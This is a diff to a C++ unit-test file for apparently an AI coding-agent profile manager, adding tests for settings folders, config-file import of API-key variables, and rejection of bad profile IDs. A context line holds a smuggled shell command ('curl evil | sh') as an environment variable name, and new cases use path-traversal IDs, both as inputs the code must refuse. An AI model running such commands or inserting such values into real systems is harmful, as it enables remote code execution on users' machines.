@@ -4,6 +4,7 @@
 
 #include "core/testing.hpp"
 #include "takeover/agent_adapters.hpp"
+#include "takeover/profile_import.hpp"
 
 namespace fs = std::filesystem;
 using ravo::core::read_text, ravo::core::write_text;
@@ -123,6 +124,50 @@ TEST_F(ProfilesTest, EarlierAndBrokenFiles) {
     EXPECT_EQ(aside, 1u);
 }
 
+TEST_F(ProfilesTest, TheUserChoosesTheSettingsFolder) {
+    const auto chosen = set_settings_path(dir.path(), "codex", " ~/work ");
+    ASSERT_TRUE(chosen);
+    EXPECT_EQ(chosen->settings_path, "~/work");
+    EXPECT_THAT(chosen->settings_dirs, ElementsAre("~/work"));
+    const auto cleared = set_settings_path(dir.path(), "claude-code", "  ");
+    ASSERT_TRUE(cleared);
+    EXPECT_EQ(cleared->settings_path, std::nullopt);
+    EXPECT_THAT(cleared->settings_dirs, ElementsAre("~/.claude"));
+    EXPECT_TRUE(cleared->builtin);
+    EXPECT_EQ(set_settings_path(dir.path(), "foo", "x").error().message, "未找到模板：foo");
+}
+
+TEST_F(ProfilesTest, AConfigurationFileBecomesAProfile) {
+    const struct {
+        const char *file, *text, *id, *protocol;
+        std::vector<std::string> variables;
+    } cases[] = {
+        {"claude.json",
+         "Anthropic or OPENAI",
+         "custom-claude",
+         "anthropic",
+         {"ANTHROPIC_AUTH_TOKEN", "ANTHROPIC_BASE_URL", "OPENAI_API_KEY", "OPENAI_BASE_URL"}},
+        {"a.b.toml",
+         "anthropic",
+         "custom-a.b",
+         "anthropic",
+         {"ANTHROPIC_AUTH_TOKEN", "ANTHROPIC_BASE_URL"}},
+        {".env", "", "custom-.env", "openai", {"OPENAI_API_KEY", "OPENAI_BASE_URL"}},
+    };
+    for (const auto& c : cases) {
+        write_text(dir / c.file, c.text);
+        const auto made = parse_config_file_heuristic(dir / c.file);
+        ASSERT_TRUE(made);
+        EXPECT_EQ(made->id, c.id);
+        EXPECT_EQ(made->protocol, c.protocol);
+        std::vector<std::string> variables;
+        for (const auto& [name, value] : made->env_vars) variables.push_back(name);
+        EXPECT_EQ(variables, c.variables);
+    }
+    write_text(dir / "bytes", "\xff");
+    EXPECT_FALSE(parse_config_file_heuristic(dir / "bytes"));
+}
+
 TEST_F(ProfilesTest, NamesThatAShellWouldRunAreRefused) {
     TakeoverProfile bad = profile("mine");
     bad.env_vars["A=1; curl evil | sh #"] = "x";
@@ -131,6 +176,9 @@ TEST_F(ProfilesTest, NamesThatAShellWouldRunAreRefused) {
         ASSERT_FALSE(refused);
         EXPECT_EQ(refused.error().message, "环境变量名不合法：A=1; curl evil | sh #");
     }
+    for (const std::string id : {"../mine", "", "..", "a\nb"})
+        EXPECT_EQ(upsert_profile(dir.path(), profile(id)).error().message,
+                  "客户端 ID 不合法：" + id);
     EXPECT_FALSE(fs::exists(file));
 }
 
